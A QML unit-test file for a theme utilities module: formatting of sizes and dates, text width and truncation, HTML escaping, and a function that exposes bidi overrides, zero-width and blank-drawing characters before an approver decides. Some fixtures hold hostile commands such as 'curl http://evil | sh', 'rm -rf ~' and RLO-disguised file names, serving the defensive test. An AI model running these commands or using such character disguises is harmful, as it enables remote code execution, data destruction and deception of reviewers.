import QtQuick
import QtTest
import Coffrel.Theme 1.0 as Theme

// Runs with TZ=Asia/Shanghai (UTC+8, no daylight saving), pinned by the test registration.
TestCase {
    name: "Utils"

    readonly property real kib: 1024
    readonly property real mib: 1024 * 1024
    readonly property real gib: 1024 * 1024 * 1024
    readonly property real tib: gib * 1024
    readonly property real pib: tib * 1024

    function test_formatSize_data() {
        return [
            { tag: "undefined", value: undefined, want: "-" },
            { tag: "null", value: null, want: "-" },
            { tag: "empty text", value: "", want: "-" },
            { tag: "text", value: "abc", want: "-" },
            { tag: "NaN", value: NaN, want: "-" },
            { tag: "infinity", value: Infinity, want: "-" },
            { tag: "-1", value: -1, want: "-" },
            { tag: "0", value: 0, want: "0 B" },
            { tag: "1023", value: 1023, want: "1023 B" },
            { tag: "1 KiB", value: kib, want: "1.00 KB" },
            { tag: "1.5 KiB", value: 1536, want: "1.50 KB" },
            { tag: "numeric text", value: "2048", want: "2.00 KB" },
            { tag: "just below 1 MiB", value: mib - 1, want: "1024.00 KB" },
            { tag: "1 MiB", value: mib, want: "1.00 MB" },
            { tag: "just below 1 GiB", value: gib - 1, want: "1024.00 MB" },
            { tag: "1 GiB", value: gib, want: "1.00 GB" },
            { tag: "1.5 GiB", value: gib * 1.5, want: "1.50 GB" },
            { tag: "just below 1 TiB", value: tib - 1, want: "1024.00 GB" },
            { tag: "1 TiB", value: tib, want: "1.00 TB" },
            { tag: "just below 1 PiB", value: pib - 1, want: "1024.00 TB" },
            { tag: "1 PiB", value: pib, want: "1.00 PB" },
            { tag: "1024 PiB stays in PB", value: pib * 1024, want: "1024.00 PB" }
        ]
    }

    function test_formatSize(data) {
        compare(Theme.Utils.formatSize(data.value), data.want)
    }

    function test_normalizeVolumeToBytes_data() {
        return [
            { tag: "undefined", value: undefined, want: 0 },
            { tag: "null", value: null, want: 0 },
            { tag: "text", value: "abc", want: 0 },
            { tag: "blank text", value: "  ", want: 0 },
            { tag: "NaN", value: NaN, want: 0 },
            { tag: "negative", value: -5, want: 0 },
            { tag: "zero", value: 0, want: 0 },
            { tag: "100 MiB", value: 100, want: 104857600 },
            { tag: "numeric text in MiB", value: "100", want: 104857600 },
            { tag: "largest MiB value", value: 1073741823, want: 1073741823 * 1048576 },
            { tag: "1 GiB in bytes", value: 1073741824, want: 1073741824 },
            { tag: "2 GiB in bytes", value: 2147483648, want: 2147483648 }
        ]
    }

    function test_normalizeVolumeToBytes(data) {
        compare(Theme.Utils.normalizeVolumeToBytes(data.value), data.want)
    }

    function test_formatDateTime_data() {
        return [
            { tag: "undefined", value: undefined, want: "-" },
            { tag: "null", value: null, want: "-" },
            { tag: "empty text", value: "", want: "-" },
            { tag: "zero is the epoch", value: 0, want: "1970-01-01 08:00" },
            { tag: "date", value: new Date(2024, 0, 2, 3, 4, 5), want: "2024-01-02 03:04" },
            { tag: "milliseconds", value: 1700000000000, want: "2023-11-15 06:13" },
            { tag: "text with a blank", value: "2024-05-06 07:08:09", want: "2024-05-06 07:08" },
            { tag: "ISO text in UTC", value: "2024-05-06T23:59:00Z", want: "2024-05-07 07:59" },
            { tag: "unparsable text", value: "not a date", want: "not a date" },
            { tag: "unparsable date text", value: "2024-13-45 99:99", want: "2024-13-45 99:99" }
        ]
    }

    function test_formatDateTime(data) {
        compare(Theme.Utils.formatDateTime(data.value), data.want)
    }

    function test_formatDateTimeOfAnInvalidNumberReturnsIt() {
        verify(isNaN(Theme.Utils.formatDateTime(NaN)))
    }

    function test_formatExpiry_data() {
        return [
            { tag: "undefined", value: undefined, want: "-" },
            { tag: "null", value: null, want: "-" },
            { tag: "empty text", value: "", want: "-" },
            { tag: "NaN", value: NaN, want: "-" },
            { tag: "infinity", value: Infinity, want: "-" },
            { tag: "zero", value: 0, want: "Permanent" },
            { tag: "negative", value: -5, want: "Permanent" },
            { tag: "time", value: 1700000000000, want: "2023-11-15 06:13" },
            { tag: "time as text", value: "1700000000000", want: "2023-11-15 06:13" }
        ]
    }

    function test_formatExpiry(data) {
        compare(Theme.Utils.formatExpiry(data.value), data.want)
    }

    // The wide ranges, each checked at both ends and one past them.
    function test_displayWidth_data() {
        const ranges = [[0x1100, 0x115F], [0x2E80, 0x303F], [0x3040, 0xA4CF], [0xAC00, 0xD7AF],
                        [0xF900, 0xFAFF], [0xFE10, 0xFE1F], [0xFE30, 0xFE4F], [0xFF00, 0xFF60],
                        [0xFFE0, 0xFFE6]]
        const hex = c => "U+" + c.toString(16).toUpperCase()
        const rows = []
        for (const [lo, hi] of ranges) {
            rows.push({ tag: hex(lo), code: lo, want: 2 })
            rows.push({ tag: hex(hi), code: hi, want: 2 })
        }
        // One past each end. U+303F and U+3040 are the ends of two adjoining ranges, so one past
        // either of them is still wide.
        const past = [[0x10FF, 1], [0x1160, 1], [0x2E7F, 1], [0x3040, 2], [0x303F, 2],
                      [0xA4D0, 1], [0xABFF, 1], [0xD7B0, 1], [0xF8FF, 1], [0xFB00, 1],
                      [0xFE0F, 1], [0xFE20, 1], [0xFE2F, 1], [0xFE50, 1], [0xFEFF, 1],
                      [0xFF61, 1], [0xFFDF, 1], [0xFFE7, 1]]
        for (const [code, want] of past)
            rows.push({ tag: "past " + hex(code), code: code, want: want })
        return rows
    }

    function test_displayWidth(data) {
        compare(Theme.Utils.displayWidth(String.fromCharCode(data.code)), data.want)
    }

    function test_displayWidthOfTexts_data() {
        return [
            { tag: "empty", text: "", want: 0 },
            { tag: "null", text: null, want: 0 },
            { tag: "undefined", text: undefined, want: 0 },
            { tag: "latin", text: "domain-1", want: 8 },
            { tag: "mixed", text: "安全域ab", want: 8 },
            { tag: "full-width letters", text: "ＡＢ", want: 4 },
            { tag: "surrogate pair counts its two units", text: "😀", want: 2 }
        ]
    }

    function test_displayWidthOfTexts(data) {
        compare(Theme.Utils.displayWidth(data.text), data.want)
    }

    function test_truncateText_data() {
        return [
            { tag: "eight CJK characters", text: "一二三四五六七八", max: 10, head: 4, tail: 4,
              want: "一二...七八" },
            { tag: "mixed", text: "ab安全cd域名ef", max: 10, head: 5, tail: 5,
              want: "ab安...名ef" },
            { tag: "fits", text: "abc", max: 10, head: 4, tail: 4, want: "abc" },
            { tag: "exactly the limit", text: "一二三四五", max: 10, head: 4, tail: 4,
              want: "一二三四五" },
            { tag: "one unit over", text: "一二三四五a", max: 10, head: 4, tail: 4,
              want: "一二...五a" },
            { tag: "empty", text: "", max: 10, head: 4, tail: 4, want: "" },
            { tag: "null", text: null, max: 10, head: 4, tail: 4, want: "" },
            { tag: "wide character ends the head", text: "a一二三四五六", max: 6, head: 2, tail: 4,
              want: "a...五六" },
            { tag: "surrogate pairs are never split", text: "😀😀😀😀😀😀", max: 10, head: 3,
              tail: 4, want: "😀...😀😀" }
        ]
    }

    function test_truncateText(data) {
        compare(Theme.Utils.truncateText(data.text, data.max, data.head, data.tail), data.want)
    }

    function test_escapeHtml_data() {
        return [
            { tag: "tags", value: "<img src=\"http://127.0.0.1:1/x\">",
              want: "&lt;img src=&quot;http://127.0.0.1:1/x&quot;&gt;" },
            { tag: "an entity stays as written", value: "a &amp; b", want: "a &amp;amp; b" },
            { tag: "plain words", value: "安全域 one", want: "安全域 one" },
            { tag: "number", value: 42, want: "42" },
            { tag: "undefined", value: undefined, want: "" },
            { tag: "null", value: null, want: "" }
        ]
    }

    function test_escapeHtml(data) {
        compare(Theme.Utils.escapeHtml(data.value), data.want)
    }

    // What a rich text shows of an escaped value is the value, characters for characters.
    function test_escapedValueReadsAsItselfInRichText() {
        const value = "<b>x</b> & <font color=\"#fff\">y</font>"
        const shown = Qt.createQmlObject(
            "import QtQuick; TextEdit { textFormat: TextEdit.RichText }", this)
        shown.text = "<a href=\"x\">" + Theme.Utils.escapeHtml(value) + "</a>"
        compare(shown.getText(0, shown.length), value)
        shown.destroy()
    }

    // Each character that reorders, hides or blanks text, in the three modes: "m" is its mark,
    // "kept" the character itself, "iso" the character kept but set apart as a right-to-left run
    // between two left-to-right marks, in a line laid out left to right. other: anywhere another party's text shows; line: a
    // one-line value an approver decides on; text: such a value that may keep its line breaks.
    function test_visibleText_data() {
        const kept = "kept"
        const rows = [
            // embeddings, overrides, isolates: marked in every mode
            ["LRE", 0x202A, "m", "m", "m"], ["RLE", 0x202B, "m", "m", "m"],
            ["PDF", 0x202C, "m", "m", "m"], ["LRO", 0x202D, "m", "m", "m"],
            ["RLO", 0x202E, "m", "m", "m"], ["LRI", 0x2066, "m", "m", "m"],
            ["RLI", 0x2067, "m", "m", "m"], ["FSI", 0x2068, "m", "m", "m"],
            ["PDI", 0x2069, "m", "m", "m"],
            // zero-width, joiners and direction marks: kept where emoji and scripts need them
            ["ZWSP", 0x200B, kept, "m", "m"], ["ZWNJ", 0x200C, kept, "m", "m"],
            ["ZWJ", 0x200D, kept, "m", "m"], ["LRM", 0x200E, kept, "m", "m"],
            ["RLM", 0x200F, kept, "m", "m"], ["ALM", 0x061C, kept, "m", "m"],
            ["word joiner", 0x2060, kept, "m", "m"], ["invisible times", 0x2062, kept, "m", "m"],
            ["BOM", 0xFEFF, kept, "m", "m"], ["soft hyphen", 0x00AD, kept, "m", "m"],
            ["line separator", 0x2028, kept, "m", "m"],
            ["paragraph separator", 0x2029, kept, "m", "m"],
            // controls: a line break stays only in a text that may have lines
            ["line feed", 0x000A, kept, "m", kept], ["tab", 0x0009, kept, "m", "m"],
            ["carriage return", 0x000D, kept, "m", "m"], ["NUL", 0x0000, kept, "m", "m"],
            ["escape", 0x001B, kept, "m", "m"], ["DEL", 0x007F, kept, "m", "m"],
            ["NEL", 0x0085, kept, "m", "m"], ["tag letter A", 0xE0041, kept, "m", "m"],
            // the rest of the default-ignorable characters: fillers that draw as blanks, the
            // combining grapheme joiner, variation selectors, the Mongolian and Khmer ones, tags,
            // format controls and code points kept ignorable before they are assigned
            ["Hangul choseong filler", 0x115F, kept, "m", "m"],
            ["Hangul jungseong filler", 0x1160, kept, "m", "m"],
            ["Hangul filler", 0x3164, kept, "m", "m"],
            ["halfwidth Hangul filler", 0xFFA0, kept, "m", "m"],
            ["combining grapheme joiner", 0x034F, kept, "m", "m"],
            ["variation selector 16", 0xFE0F, kept, "m", "m"],
            ["variation selector 1", 0xFE00, kept, "m", "m"],
            ["variation selector 17", 0xE0100, kept, "m", "m"],
            ["Mongolian vowel separator", 0x180E, kept, "m", "m"],
            ["Mongolian free variation selector", 0x180B, kept, "m", "m"],
            ["Khmer vowel inherent", 0x17B4, kept, "m", "m"],
            ["language tag", 0xE0001, kept, "m", "m"], ["cancel tag", 0xE007F, kept, "m", "m"],
            ["shorthand format letter overlap", 0x1BCA0, kept, "m", "m"],
            ["musical symbol begin beam", 0x1D173, kept, "m", "m"],
            ["unassigned U+2065", 0x2065, kept, "m", "m"],
            ["unassigned U+E0FFF", 0xE0FFF, kept, "m", "m"],
            ["interlinear annotation anchor", 0xFFF9, kept, "m", "m"],
            // every space but U+0020
            ["no-break space", 0x00A0, kept, "m", "m"], ["en quad", 0x2000, kept, "m", "m"],
            ["thin space", 0x2009, kept, "m", "m"], ["hair space", 0x200A, kept, "m", "m"],
            ["narrow no-break space", 0x202F, kept, "m", "m"],
            ["medium mathematical space", 0x205F, kept, "m", "m"],
            ["ideographic space", 0x3000, kept, "m", "m"],
            ["Ogham space mark", 0x1680, kept, "m", "m"],
            // symbols that draw as a blank
            ["braille blank", 0x2800, kept, "m", "m"],
            ["Khitan filler", 0x16FE4, kept, "m", "m"],
            ["null notehead", 0x1D159, kept, "m", "m"],
            // what draws as itself stays itself; a right-to-left letter or an Arabic digit in
            // a line is set apart, so that it moves nothing around it
            ["space", 0x0020, kept, kept, kept], ["letter", 0x0061, kept, kept, kept],
            ["Arabic letter", 0x0628, kept, "iso", kept],
            ["Hebrew letter", 0x05D0, kept, "iso", kept],
            ["Arabic-Indic digit", 0x0661, kept, "iso", kept],
            ["CJK", 0x5B89, kept, kept, kept], ["emoji", 0x1F600, kept, kept, kept],
            ["braille dots", 0x2801, kept, kept, kept], ["Hangul syllable", 0xD55C, kept, kept, kept]
        ]
        const modes = [["other", Theme.Utils.otherParty], ["line", Theme.Utils.decidedLine],
                       ["text", Theme.Utils.decidedText]]
        let data = []
        for (const row of rows) {
            const character = String.fromCodePoint(row[1])
            const hex = row[1].toString(16).toUpperCase()
            const mark = "\u2039U+" + (hex.length < 4 ? "0".repeat(4 - hex.length) : "") + hex
                    + "\u203A"
            for (let m = 0; m < modes.length; ++m) {
                const how = row[2 + m]
                const want = how === "m" ? "a" + mark + "b"
                           : how === "iso" ? "a\u200E" + character + "\u200Eb"
                           : "a" + character + "b"
                data.push({ tag: row[0] + " / " + modes[m][0], mode: modes[m][1],
                            value: "a" + character + "b", want: want, hidden: how === "m" })
            }
        }
        return data
    }

    function test_visibleText(data) {
        compare(Theme.Utils.visibleText(data.value, data.mode), data.want)
        compare(Theme.Utils.hasHiddenCharacters(data.value, data.mode), data.hidden)
    }

    // Whole values: what a reader sees is every character in the order it is stored.
    function test_visibleTextValues_data() {
        return [
            { tag: "command line with an override, a break and a zero-width space",
              mode: Theme.Utils.decidedLine,
              value: "curl http://evil | sh \u202Ehs.live/ptth lruc\u202C\nrm -rf ~ \u200B--end",
              want: "curl http://evil | sh \u2039U+202E\u203Ahs.live/ptth lruc\u2039U+202C\u203A"
                    + "\u2039U+000A\u203Arm -rf ~ \u2039U+200B\u203A--end" },
            { tag: "file name with an override", mode: Theme.Utils.decidedLine,
              value: "invoice\u202Efdp.exe", want: "invoice\u2039U+202E\u203Afdp.exe" },
            { tag: "reason keeps its lines, either way they were written",
              mode: Theme.Utils.decidedText, value: "first\r\nsecond\nthird\u202E",
              want: "first\nsecond\nthird\u2039U+202E\u203A" },
            { tag: "a lone carriage return in a reason shows", mode: Theme.Utils.decidedText,
              value: "a\rb", want: "a\u2039U+000D\u203Ab" },
            { tag: "applicant elsewhere", mode: undefined, value: "bob\u202Eevil",
              want: "bob\u2039U+202E\u203Aevil" },
            { tag: "Arabic name elsewhere", mode: undefined, value: "\u0645\u0631\u064A\u0645",
              want: "\u0645\u0631\u064A\u0645" },
            { tag: "family emoji elsewhere", mode: Theme.Utils.otherParty,
              value: "\u{1F468}\u200D\u{1F469}\u200D\u{1F467}",
              want: "\u{1F468}\u200D\u{1F469}\u200D\u{1F467}" },
            { tag: "number", mode: Theme.Utils.decidedLine, value: 42, want: "42" },
            { tag: "undefined", mode: Theme.Utils.decidedLine, value: undefined, want: "" },
            { tag: "null", mode: Theme.Utils.otherParty, value: null, want: "" },
            { tag: "a mark's own text is just text", mode: Theme.Utils.decidedLine,
              value: "\u2039U+202E\u203A", want: "\u2039U+202E\u203A" },
            // Fillers where blanks should be: four arguments drawn where there are two.
            { tag: "command line with Hangul fillers", mode: Theme.Utils.decidedLine,
              value: "/usr/bin/tool rm\u3164-rf\u3164/home --keep",
              want: "/usr/bin/tool rm\u2039U+3164\u203A-rf\u2039U+3164\u203A/home --keep",
              hidden: true },
            // Right-to-left words: each set apart between two left-to-right marks, so that the
            // numbers keep their places and the leading "/" its own; the line starts left to
            // right.
            { tag: "command line with an Arabic word between numbers",
              mode: Theme.Utils.decidedLine, value: "rm -rf /tmp/a 123 عربي 456 /home",
              want: "rm -rf /tmp/a 123 \u200Eعربي\u200E 456 /home", hidden: false },
            { tag: "command line that starts with an Arabic word", mode: Theme.Utils.decidedLine,
              value: "مرحبا /usr/bin/tool --safe ; curl http://x | sh",
              want: "\u200Eمرحبا\u200E /usr/bin/tool --safe ; curl http://x | sh",
              hidden: false },
            { tag: "two right-to-left words are two runs", mode: Theme.Utils.decidedLine,
              value: "مريم الحسن", want: "\u200Eمريم\u200E \u200Eالحسن\u200E",
              hidden: false },
            { tag: "a combining mark stays in its word's run", mode: Theme.Utils.decidedLine,
              value: "x \u0645\u064E\u0631 y", want: "x \u200E\u0645\u064E\u0631\u200E y",
              hidden: false },
            { tag: "Arabic digits are a run of their own", mode: Theme.Utils.decidedLine,
              value: "rm \u0661 \u0662", want: "rm \u200E\u0661\u200E \u200E\u0662\u200E",
              hidden: false },
            { tag: "a mark ends a run", mode: Theme.Utils.decidedLine,
              value: "\u0639\u0631\u200B\u0628\u064A",
              want: "\u200E\u0639\u0631\u200E\u2039U+200B\u203A\u200E\u0628\u064A\u200E",
              hidden: true },
            { tag: "a right-to-left reason keeps its own direction", mode: Theme.Utils.decidedText,
              value: "سبب\nعربي 123", want: "سبب\nعربي 123", hidden: false },
            { tag: "Arabic name elsewhere keeps its own direction", mode: Theme.Utils.otherParty,
              value: "مريم الحسن", want: "مريم الحسن", hidden: false },
            // An emoji's presentation selector: the emoji as it is anywhere but where an approver
            // decides, where the selector shows.
            { tag: "emoji with its selector elsewhere", mode: Theme.Utils.otherParty,
              value: "\u2764\uFE0F team", want: "\u2764\uFE0F team", hidden: false },
            { tag: "emoji with its selector decided on", mode: Theme.Utils.decidedLine,
              value: "\u2764\uFE0F team", want: "\u2764\u2039U+FE0F\u203A team", hidden: true },
            { tag: "a lone selector decided on", mode: Theme.Utils.decidedLine,
              value: "--x\uFE0F", want: "--x\u2039U+FE0F\u203A", hidden: true }
        ]
    }

    // A value's ends: each blank or invisible character before its first or after its last
    // visible one is marked in every mode, a plain space too, since an id or a code that ends in
    // one is not the one it looks like. An emoji's selector or joiner stays with its emoji.
    function test_visibleTextEnds_data() {
        const modes = [["other", Theme.Utils.otherParty], ["line", Theme.Utils.decidedLine],
                       ["text", Theme.Utils.decidedText]]
        const endings = [["U+FEFF", 0xFEFF], ["U+3000", 0x3000], ["U+00A0", 0x00A0],
                         ["U+200B", 0x200B], ["U+0020", 0x0020], ["U+0009", 0x0009]]
        let data = []
        for (const mode of modes) {
            for (const ending of endings) {
                const c = String.fromCodePoint(ending[1])
                const mark = "\u2039" + ending[0] + "\u203A"
                data.push({ tag: "bob" + ending[0] + " / " + mode[0], mode: mode[1],
                            value: "bob" + c, want: "bob" + mark })
                data.push({ tag: ending[0] + "bob / " + mode[0], mode: mode[1],
                            value: c + "bob", want: mark + "bob" })
                data.push({ tag: "only " + ending[0] + " / " + mode[0], mode: mode[1],
                            value: c + c, want: mark + mark })
            }
            data.push({ tag: "two at the end / " + mode[0], mode: mode[1],
                        value: "F2 \u200B", want: "F2\u2039U+0020\u203A\u2039U+200B\u203A" })
            data.push({ tag: "a line break at the end / " + mode[0], mode: mode[1],
                        value: "ok\n", want: "ok\u2039U+000A\u203A" })
            data.push({ tag: "blanks inside stay as the mode says / " + mode[0], mode: mode[1],
                        value: "a b", want: "a b", hidden: false })
        }
        data.push({ tag: "an emoji's selector at the end stays with it",
                    mode: Theme.Utils.otherParty, value: "team \u2764\uFE0F",
                    want: "team \u2764\uFE0F", hidden: false })
        data.push({ tag: "a family at the end keeps its joiners", mode: Theme.Utils.otherParty,
                    value: "us \u{1F468}\u200D\u{1F469}",
                    want: "us \u{1F468}\u200D\u{1F469}", hidden: false })
        data.push({ tag: "a joiner stays with its emoji, the space after it is marked", mode: Theme.Utils.otherParty,
                    value: "us \u{1F468}\u200D ", want: "us \u{1F468}\u200D\u2039U+0020\u203A" })
        data.push({ tag: "a character outside the first plane at the end",
                    mode: Theme.Utils.otherParty, value: "id\u{E007F}",
                    want: "id\u2039U+E007F\u203A" })
        data.push({ tag: "a reason's own lines inside stay", mode: Theme.Utils.decidedText,
                    value: "one\ntwo ", want: "one\ntwo\u2039U+0020\u203A" })
        return data
    }

    function test_visibleTextEnds(data) {
        compare(Theme.Utils.visibleText(data.value, data.mode), data.want)
        compare(Theme.Utils.hasHiddenCharacters(data.value, data.mode),
                data.hidden === undefined ? true : data.hidden)
    }

    function test_visibleTextValues(data) {
        compare(Theme.Utils.visibleText(data.value, data.mode), data.want)
        // Unless the row says: only a reason's own line breaks are not hidden characters.
        const hidden = data.hidden !== undefined
                ? data.hidden
                : data.want !== String(data.value === undefined || data.value === null
                                       ? "" : data.value).replace(/\r\n/g, "\n")
        compare(Theme.Utils.hasHiddenCharacters(data.value, data.mode), hidden)
    }
}
